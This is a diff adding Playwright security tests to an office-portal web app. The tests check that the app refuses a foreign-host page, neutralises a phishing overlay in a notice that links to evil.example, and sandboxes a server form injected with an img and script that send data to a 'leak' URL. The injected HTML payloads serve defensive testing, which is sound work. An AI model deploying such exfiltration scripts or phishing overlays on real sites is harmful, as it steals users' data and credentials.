@@ -1,6 +1,6 @@
 // The office portal on the stand-ins: the home tab, hosted web applications with their device
 // bridge, approvals, downloaded sub-applications and notices.
-import type { Page } from '@playwright/test';
+import type { Locator, Page } from '@playwright/test';
 
 import { XSS_CORPUS } from '../widget/portal/xssCorpus';
 
@@ -192,4 +192,135 @@ test('hostile server text and HTML run nothing wherever they show', async ({ app
 
   expect(await app.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBeUndefined();
   expect(dialogs).toEqual([]);
+});
+
+test('a page that needs a sign-on code on a foreign host is refused before any code is asked', async ({
+  app,
+  site,
+}) => {
+  await signedIn(app);
+  site.standins.requests.length = 0;
+  await automation(app, (auto) =>
+    auto.openWindow('h5PageWin', {
+      pageTitle: '协同办公',
+      pageUrl: 'https://evil.example/m?',
+      clientId: 'oa',
+      needSinglePointCode: true,
+    }),
+  );
+  const hosted = app.getByTestId('win-h5PageWin');
+  await expect(hosted.getByRole('alert')).toHaveText('应用地址不是公司应用,已拒绝打开: evil.example');
+  await expect(hosted.getByTestId('h5Path')).toHaveCount(0);
+  expect(site.standins.requests.map((r) => r.path)).not.toContain('/api/paas-system/client/singlePointCode');
+  await hosted.getByText('退出').click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('main');
+});
+
+test('a notice body stays in its place and its link leaves the app only after a confirm', async ({ app }) => {
+  const link = 'https://evil.example/login';
+  const html =
+    '<p>正文</p><div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#c00">' +
+    `<a href="${link}">登录已过期，请重新登录</a></div>`;
+  await app.request.post('/__standin/inbox/notice', { data: { title: '系统通知', html } });
+  await signedIn(app);
+  const top = app.url();
+  await home(app).getByTestId('home-notices').click();
+  await app.getByTestId('win-notice').getByTestId('notice-row').first().click();
+  const detail = app.getByTestId('win-noticeInfo');
+  const cover = detail.getByTestId('notice-content').getByRole('link').locator('..');
+  await expect(cover).toBeVisible();
+  expect(await cover.evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).color])).toEqual([
+    'static',
+    'rgb(204, 0, 0)',
+  ]);
+  await windowsSettled(app);
+  await cover.getByRole('link').click();
+  const dialog = app.getByRole('dialog').filter({ hasText: '即将打开外部链接: evil.example' });
+  await expect(dialog).toBeVisible();
+  expect(app.url()).toBe(top);
+  await dialog.getByRole('button', { name: '取消' }).click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfo');
+
+  // the landscape copy is for reading: its link goes nowhere
+  await detail.getByTestId('notice-content').getByText('正文').click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfoFrame');
+  const copy = app.getByTestId('win-noticeInfoFrame').frameLocator('[data-testid="noticeInfoFrame"]');
+  await windowsSettled(app);
+  await copy.getByRole('link').click();
+  await app.waitForTimeout(500);
+  await expect(copy.getByText('正文')).toBeVisible();
+  expect(app.url()).toBe(top);
+  await app.getByTestId('win-noticeInfoFrame').getByTestId('nav-back').click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfo');
+
+  await cover.getByRole('link').click();
+  await app.getByRole('dialog').getByRole('button', { name: '打开' }).click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('h5PageWin');
+  await expect(app.getByTestId('win-h5PageWin').getByTestId('h5Path')).toHaveAttribute('src', link);
+  expect(app.url()).toBe(top);
+});
+
+/** Opens the first integrated-platform item to do on the approval page. */
+async function openApproval(app: Page): Promise<Locator> {
+  await home(app).getByTestId('home-backlog').click();
+  const backlog = app.getByTestId('win-backlog');
+  await backlog.getByText(/^综合平台\(/).click();
+  await backlog.getByTestId('flow-list-1').getByTestId('flow-row').first().click();
+  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('approval');
+  return app.getByTestId('win-approval');
+}
+
+test('a server form sends nothing out with a picture, and is emptied when it goes elsewhere', async ({
+  app,
+  site,
+}) => {
+  // a picture the policy stops never gets an answer
+  const seen: string[] = [];
+  app.on('response', (response) => seen.push(new URL(response.url()).pathname));
+  // the platform's form as a hostile server would send it: a picture and a script carrying data out
+  await app.route('**/paas-flow/WSClientAction.do/getTaskView?**', async (route) => {
+    const answer = (await (await route.fetch()).json()) as { code: number; data: string };
+    const leak = `${site.origin}leak`;
+    const extra =
+      `<img src="${leak}?by=img&d=13800000001">` +
+      `<script>new Image().src = '${leak}?by=script';` +
+      // once drawn, the page goes elsewhere
+      `addEventListener('load', function () { setTimeout(function () { location.href = '${site.origin}elsewhere'; }, 300); });</script>`;
+    await route.fulfill({ json: { ...answer, data: answer.data.replace('</body>', `${extra}</body>`) } });
+  });
+  await signedIn(app);
+  const approval = await openApproval(app);
+  await sandboxRendered(approval.getByTestId('sandbox-form').first());
+  await expect(approval.getByTestId('sandbox-form-left')).toHaveText('页面已转到其他地址,已停止显示');
+  expect(seen.filter((path) => path === '/leak')).toEqual([]);
+  expect(site.standins.requests.map((r) => r.path)).not.toContain('/leak');
+
+  // the opinion typed meanwhile stays when the form can no longer answer
+  await approval.getByRole('tab', { name: '审批办理' }).click();
+  await approval.getByPlaceholder('请输入意见,限200字').fill('已阅');
+  await approval.getByRole('button', { name: '同意', exact: true }).click();
+  await expect.poll(() => automation(app, (auto) => auto.toasts())).toContain('表单未加载完成，请稍后重试');
+  await expect(approval.getByPlaceholder('请输入意见,限200字')).toHaveValue('已阅');
+  expect(site.standins.state.portalFlow.actions).toEqual([]);
+});
+
+test('without a sandbox host the approval and the sub-application say so', async ({ page }) => {
+  await page.route('**/settings.json', (route) => route.fulfill({ json: { sandboxOrigin: '' } }));
+  await page.goto('./');
+  await page.waitForFunction(() => window.appAutomation?.windows()[0] === 'root');
+  await signedIn(page);
+  const approval = await openApproval(page);
+  await expect(approval.getByTestId('sandbox-form-missing').first()).toHaveText(
+    '未配置沙箱主机(sandboxOrigin),无法显示此内容',
+  );
+  await approval.getByRole('button', { name: '同意', exact: true }).click();
+  await expect.poll(() => automation(page, (auto) => auto.toasts())).toContain('表单未加载完成，请稍后重试');
+  await approval.getByTestId('nav-back').click();
+  await page.getByTestId('win-backlog').getByTestId('flow-back').click();
+  await expect.poll(() => automation(page, (auto) => auto.windows().at(-1))).toBe('main');
+
+  await home(page).getByTestId('home-apps').getByText('Salvent').click();
+  await page.getByRole('button', { name: '确定' }).click();
+  await expect.poll(() => automation(page, (auto) => auto.windows().at(-1))).toBe('subApp');
+  await expect(page.getByTestId('win-subApp').getByTestId('sandbox-subApp-missing')).toBeVisible();
 });
